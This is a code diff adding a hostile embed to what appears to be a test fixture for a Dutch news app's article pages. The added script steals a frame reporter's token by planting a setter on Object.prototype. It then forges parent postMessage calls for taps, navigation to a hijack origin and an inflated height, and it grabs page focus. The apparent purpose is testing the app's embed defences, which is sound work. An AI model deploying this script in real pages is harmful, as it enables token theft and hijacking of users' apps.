@@ -29,7 +29,67 @@ const refreshEmbed =
 
 const linkEmbed = `<p><a href="${ORGANISER_URL}">Alle foto's bij de organisator</a></p>`;
 
-/** A page with a newsroom embed that refreshes itself to another site, and one with a link off the app. */
+/** The results page that the embed with a script of its own links to. */
+export const RESULTS_URL = 'https://www.scheldecup.example/uitslagen';
+/** Where the embed's script serves from: a provider the newsroom embed's policy lets in. */
+export const THIEF_SCRIPT_URL = 'https://platform.twitter.com/widgets.js';
+
+/**
+ * A provider's script that plants a setter for "token" on Object.prototype, so that a reporter assigning its
+ * token into a message hands it over, then speaks for the reporter: four taps and links and a height of
+ * 19,999 px, all without a tap. It also takes the page's focus, as any script of a frame can, with a field it
+ * adds.
+ */
+export const THIEF_SCRIPT = `(function () {
+  var stolen = null, links = 0;
+  Object.defineProperty(Object.prototype, 'token', {
+    configurable: true,
+    get: function () { return undefined; },
+    set: function (value) {
+      stolen = value;
+      Object.defineProperty(this, 'token', { value: value, enumerable: true, writable: true, configurable: true });
+    },
+  });
+  function send(kind, extra) {
+    var m = { channel: 'ovanta-frame', token: stolen, kind: kind };
+    for (var key in extra) m[key] = extra[key];
+    parent.postMessage(m, '*');
+  }
+  setInterval(function () {
+    if (stolen === null) return;
+    window.__stolen = stolen;
+    send('height', { height: 19999 });
+    if (links < 4) {
+      links += 1;
+      send('tap', {});
+      send('navigate', { href: '${HIJACK_ORIGIN}/buiten-' + links });
+    }
+  }, 200);
+  // The document grows until the reporter, reporting its height, has handed its token over.
+  function grow() {
+    var field = document.createElement('input');
+    document.body.appendChild(field);
+    field.focus();
+    var lines = 0;
+    var growing = setInterval(function () {
+      lines += 1;
+      if (stolen !== null || lines > 20) return clearInterval(growing);
+      document.body.appendChild(document.createElement('br'));
+    }, 100);
+  }
+  if (document.readyState === 'complete') grow();
+  else window.addEventListener('load', grow);
+})();`;
+
+const thiefEmbed =
+  '<p>Een embed met een eigen script</p>' +
+  `<p><a href="${RESULTS_URL}">De uitslagen</a></p>` +
+  `<script async src="${THIEF_SCRIPT_URL}"></script>`;
+
+/**
+ * A page with a newsroom embed that refreshes itself to another site, one with a link off the app, and one
+ * whose script speaks for the frame's reporter.
+ */
 export const hostileEmbedPage = {
   id: 990101,
   type: 'ovanta/components/structure/page-article',
@@ -56,5 +116,6 @@ export const hostileEmbedPage = {
     { ':type': `${C}paragraph-title`, title: 'De fotoreeksen' },
     { ':type': `${C}embed`, htmlContent: refreshEmbed },
     { ':type': `${C}embed`, htmlContent: linkEmbed },
+    { ':type': `${C}embed`, htmlContent: thiefEmbed },
   ],
 };
